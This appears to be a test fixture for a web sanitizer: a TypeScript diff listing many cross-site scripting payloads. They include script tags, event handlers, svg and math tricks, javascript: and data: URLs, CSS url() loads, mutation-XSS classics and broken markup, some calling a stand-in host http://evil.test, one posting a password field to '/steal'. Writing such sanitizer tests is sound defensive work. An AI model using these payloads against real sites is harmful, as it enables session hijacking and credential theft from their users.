@@ -1,0 +1,110 @@
+// Hostile markup as server or member HTML may carry it. Each vector, if it ran, would set
+// `__xss` on the page (or its top window) or ask http://evil.test for something; the browser
+// test draws every one in the block and the inline rich text and expects neither.
+export interface XssVector {
+  kind: string
+  html: string
+}
+
+const RUN = 'top.__xss=1'
+const OUT = 'http://evil.test'
+
+export const XSS_VECTORS: XssVector[] = [
+  // script
+  { kind: 'script', html: `<script>${RUN}</script>废铜` },
+  { kind: 'script', html: `<SCRIPT SRC=${OUT}/x.js></SCRIPT>` },
+  { kind: 'script', html: `<script type="module">${RUN}</script>` },
+  { kind: 'script', html: `<scr<script>ipt>${RUN}</scr</script>ipt>` },
+  { kind: 'script', html: `<script\x20type="text/javascript">${RUN}</script>` },
+  { kind: 'script', html: `<<script>${RUN};//<</script>` },
+  // event handlers
+  { kind: 'handler', html: `<img src=x onerror="${RUN}">` },
+  { kind: 'handler', html: `<img src="/nothing.png" onerror=${RUN}>` },
+  { kind: 'handler', html: `<body onload="${RUN}">` },
+  { kind: 'handler', html: `<div onmouseover="${RUN}" style="width:100%;height:40px">悬停</div>` },
+  { kind: 'handler', html: `<p onclick="${RUN}">点击</p>` },
+  { kind: 'handler', html: `<input autofocus onfocus="${RUN}">` },
+  { kind: 'handler', html: `<details open ontoggle="${RUN}"><summary>x</summary></details>` },
+  { kind: 'handler', html: `<video><source onerror="${RUN}"></video>` },
+  { kind: 'handler', html: `<audio src=x onerror="${RUN}"></audio>` },
+  { kind: 'handler', html: `<marquee onstart="${RUN}">滚动</marquee>` },
+  { kind: 'handler', html: `<img src=x OnErRoR="${RUN}">` },
+  { kind: 'handler', html: `<img/src=x/onerror=${RUN}>` },
+  { kind: 'handler', html: `<b onpointerenter="${RUN}" onanimationstart="${RUN}" style="animation:spin 1s">粗</b>` },
+  { kind: 'handler', html: `<select autofocus onfocus="${RUN}"></select>` },
+  // svg and math
+  { kind: 'svg', html: `<svg onload="${RUN}"></svg>` },
+  { kind: 'svg', html: `<svg><script>${RUN}</script></svg>` },
+  { kind: 'svg', html: `<svg><animate onbegin="${RUN}" attributeName=x dur=1s>` },
+  { kind: 'svg', html: `<svg><a xlink:href="javascript:${RUN}"><text x="20" y="20">点</text></a></svg>` },
+  { kind: 'svg', html: `<svg><image href="${OUT}/svg.png" /></svg>` },
+  { kind: 'svg', html: `<svg><use href="${OUT}/sprite.svg#a"/></svg>` },
+  { kind: 'svg', html: `<svg><foreignObject><img src=x onerror="${RUN}"></foreignObject></svg>` },
+  { kind: 'svg', html: `<svg><set attributeName="onmouseover" to="${RUN}"/></svg>` },
+  { kind: 'math', html: `<math><mtext><table><mglyph><style><img src=x onerror="${RUN}">` },
+  { kind: 'math', html: `<math href="javascript:${RUN}">CLICK</math>` },
+  { kind: 'math', html: `<math><maction actiontype="statusline" xlink:href="javascript:${RUN}">x</maction></math>` },
+  // javascript: and data: addresses
+  { kind: 'javascript:', html: `<a href="javascript:${RUN}">看</a>` },
+  { kind: 'javascript:', html: `<a href="JaVaScRiPt:${RUN}">看</a>` },
+  { kind: 'javascript:', html: `<a href="jav&#x09;ascript:${RUN}">看</a>` },
+  { kind: 'javascript:', html: `<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;${RUN}">看</a>` },
+  { kind: 'javascript:', html: `<a href=" javascript:${RUN}">看</a>` },
+  { kind: 'javascript:', html: `<img src="javascript:${RUN}">` },
+  { kind: 'javascript:', html: `<form action="javascript:${RUN}"><button>提交</button></form>` },
+  { kind: 'data:', html: `<a href="data:text/html;base64,PHNjcmlwdD50b3AuX194c3M9MTwvc2NyaXB0Pg==">看</a>` },
+  { kind: 'data:', html: `<img src="data:image/svg+xml,<svg onload='${RUN}'>">` },
+  { kind: 'data:', html: `<iframe src="data:text/html,<script>${RUN}</script>"></iframe>` },
+  { kind: 'data:', html: `<object data="data:text/html,<script>${RUN}</script>"></object>` },
+  // iframe, object, embed and friends
+  { kind: 'iframe', html: `<iframe src="${OUT}/frame.html"></iframe>` },
+  { kind: 'iframe', html: `<iframe srcdoc="<script>${RUN}</script>"></iframe>` },
+  { kind: 'iframe', html: `<iframe src="javascript:${RUN}"></iframe>` },
+  { kind: 'object', html: `<object data="${OUT}/x.swf" type="application/x-shockwave-flash"></object>` },
+  { kind: 'embed', html: `<embed src="${OUT}/x.swf">` },
+  { kind: 'embed', html: `<embed src="javascript:${RUN}">` },
+  { kind: 'frame', html: `<frameset><frame src="${OUT}/f.html"></frameset>` },
+  { kind: 'link', html: `<link rel="stylesheet" href="${OUT}/x.css">` },
+  { kind: 'meta', html: `<meta http-equiv="refresh" content="0;url=javascript:${RUN}">` },
+  { kind: 'meta', html: `<meta http-equiv="refresh" content="0;url=${OUT}/">` },
+  { kind: 'base', html: `<base href="${OUT}/"><a href="/x">看</a>` },
+  { kind: 'form', html: `<form action="${OUT}/steal"><input name="pwd" value="x"><button formaction="javascript:${RUN}">x</button></form>` },
+  { kind: 'img', html: `<img srcset="${OUT}/a.png 1x, ${OUT}/b.png 2x">` },
+  { kind: 'img', html: `<picture><source srcset="${OUT}/p.png"><img></picture>` },
+  { kind: 'img', html: `<table background="${OUT}/bg.png"><tr><td background="${OUT}/td.png">格</td></tr></table>` },
+  { kind: 'img', html: `<img src="x" lowsrc="${OUT}/low.png" dynsrc="${OUT}/dyn.avi">` },
+  { kind: 'video', html: `<video poster="${OUT}/poster.png" src="${OUT}/v.mp4"></video>` },
+  // style
+  { kind: 'style', html: `<style>@import "${OUT}/import.css";</style>` },
+  { kind: 'style', html: `<style>p{background:url(${OUT}/bg.png)}</style><p>段</p>` },
+  { kind: 'style', html: `<p style="background-image:url(${OUT}/a.png)">段</p>` },
+  { kind: 'style', html: String.raw`<p style="background-image:u\72l(${OUT}/escaped.png)">段</p>` },
+  { kind: 'style', html: String.raw`<span style="posit\69 on:fixed;inset:0;background-color:red">全屏</span>` },
+  { kind: 'style', html: `<p style="list-style:url(${OUT}/li.png);border-image:url(${OUT}/bi.png) 30">段</p>` },
+  { kind: 'style', html: `<p style="background-color:image-set('${OUT}/is.png' 1x)">段</p>` },
+  { kind: 'style', html: `<div style="width:expression(${RUN})">旧</div>` },
+  { kind: 'style', html: `<p style="cursor:url(${OUT}/c.cur),auto;content:url(${OUT}/c.png)">段</p>` },
+  { kind: 'style', html: String.raw`<p style="font-family:'x';src:\75rl(${OUT}/font.woff)">段</p>` },
+  // mutation classics
+  { kind: 'mutation', html: `<noscript><p title="</noscript><img src=x onerror=${RUN}>">` },
+  { kind: 'mutation', html: `<svg></p><style><a id="</style><img src=1 onerror=${RUN}>">` },
+  { kind: 'mutation', html: `<math><mi><table><mi><mglyph><svg><mtext><textarea><path id="</textarea><img onerror=${RUN} src=1>"></path></textarea></mtext></svg></mglyph></mi></table></mi></math>` },
+  { kind: 'mutation', html: `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${RUN}>` },
+  { kind: 'mutation', html: `<listing>&lt;img src=1 onerror=${RUN}&gt;</listing>` },
+  { kind: 'mutation', html: `<xmp><img src=x onerror="${RUN}"></xmp>` },
+  { kind: 'mutation', html: `<template><img src=x onerror="${RUN}"></template>` },
+  { kind: 'mutation', html: `<textarea><img src=x onerror="${RUN}"></textarea>` },
+  { kind: 'mutation', html: `<title><img src=x onerror="${RUN}"></title>` },
+  { kind: 'mutation', html: `<a id=x tabindex=1 onfocus=${RUN}></a><a href="#x">锚</a>` },
+  // broken markup
+  { kind: 'broken', html: `<img src="x" onerror="${RUN}"` },
+  { kind: 'broken', html: `<img """><script>${RUN}</script>">` },
+  { kind: 'broken', html: `<a href="http://m/x"onclick="${RUN}">看</a>` },
+  { kind: 'broken', html: `<div <img src=x onerror=${RUN}>>` },
+  { kind: 'broken', html: `<!--<img src="--><img src=x onerror=${RUN}//">` },
+  { kind: 'broken', html: `<p>未闭合<b>粗<i>斜<img src=x onerror=${RUN}` },
+  { kind: 'broken', html: `<![CDATA[<img src=x onerror=${RUN}>]]>` },
+  { kind: 'broken', html: `<?xml version="1.0"?><img src=x onerror="${RUN}">` },
+  { kind: 'broken', html: `<img src=\`x\` onerror=\`${RUN}\`>` },
+  { kind: 'broken', html: `\u0000<script>${RUN}</script>` },
+]
